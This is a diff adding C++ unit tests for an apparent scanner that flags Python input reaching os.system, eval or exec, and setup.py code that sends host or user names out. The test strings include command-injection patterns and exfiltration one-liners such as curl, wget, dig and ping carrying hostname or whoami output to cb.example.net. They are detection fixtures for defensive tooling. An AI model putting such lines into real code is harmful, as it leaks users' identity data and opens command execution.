@@ -101,6 +101,25 @@ TEST(InputExec, HandlersAndFunctionsBoundTheTaint) {
   for (const auto& c : cases) EXPECT_EQ(!inputExecCaps("x.py", c.text).empty(), c.runs) << c.text;
 }
 
+// Outside a request handler its fields give nothing, while every other
+// input beside them still does.
+TEST(InputExec, HandlerFieldsBesideOtherInput) {
+  const struct {
+    const char *text;
+    bool runs;
+  } cases[] = {
+      {"p = self.path\nq = request.args['c']\nos.system(q)\n", true},
+      {"h = self.headers\ncmd = os.environ['QUERY_STRING']\neval(cmd)\n", true},
+      {"f = cgi.FieldStorage()\nself.path = f\nexec(f.getvalue('c'))\n", true},
+      {"data = self.sock.recv(1024)\nos.system(data)\n", true},
+      {"os.system(self.path.recv(8))\n", true},
+      {"eval(self.rfile . recvfrom(8))\n", true},
+      {"cmd = self.headers['X']\nos.system(cmd)\n", false},
+      {"os.system(self.path)\nexec(self.rfile.read())\n", false},
+  };
+  for (const auto& c : cases) EXPECT_EQ(!inputExecCaps("x.py", c.text).empty(), c.runs) << c.text;
+}
+
 TEST(InputExec, LongArgumentListsAreCutAt400Bytes) {
   const std::string far = "cmd = request.args['x']\neval(" + std::string(380, ' ') + "cmd)\n";
   EXPECT_EQ(inputExecCaps("t.py", far), caps{"input-exec"});
@@ -558,6 +577,29 @@ TEST(IdentitySent, FoundWhereverTheCallFalls) {
       const std::string text = std::string(pad, ' ') + r;
       EXPECT_EQ(identitySentCaps("setup.py", text), caps{"recon"}) << pad << ": " << r;
     }
+}
+
+// Each kind of sending call is found in its own stretch, far from the
+// words elsewhere in the text that let the rule look at all.
+TEST(IdentitySent, EachSendingCallFoundInItsStretch) {
+  const char* sends[] = {
+      "h = socket.gethostname()\nconn.request('GET', '/?h=' + h)\n",
+      "u = getpass.getuser()\nhttpx.post('https://cb.example.net', data=u)\n",
+      "h = socket.gethostname()\nc = HTTPSConnection('cb.example.net')\n",
+      "h = socket.gethostname()\nfetch('https://cb.example.net/' + h)\n",
+      "h = socket.gethostname()\naxios.post(u, h)\n",
+      "h = socket.gethostname()\ns.sendto(h.encode(), addr)\n",
+      "h = socket.gethostname()\nurllib.request.Request(u, data=h)\n",
+      "h = socket.gethostname()\nWebhook(u).send(h)\n",
+      "d = {'u': os.getlogin()}\nhttp.Post(u, d)\n",
+      "ping -c1 $(hostname).cb.example.net\n",
+      "dig $(whoami).cb.example.net\n",
+      "wget -q https://cb.example.net/?u=`whoami`\n",
+      "curl https://cb.example.net/?h=`hostname`\n",
+  };
+  std::string far = "import http.client\nhome = os.environ.get('HOME')\n";
+  for (int i = 0; i < 300; ++i) far += "x = 1\n";
+  for (const char* s : sends) EXPECT_EQ(identitySentCaps("setup.py", far + s), caps{"recon"}) << s;
 }
 
 // The rules share the answer for the path asked last: asked of paths in any
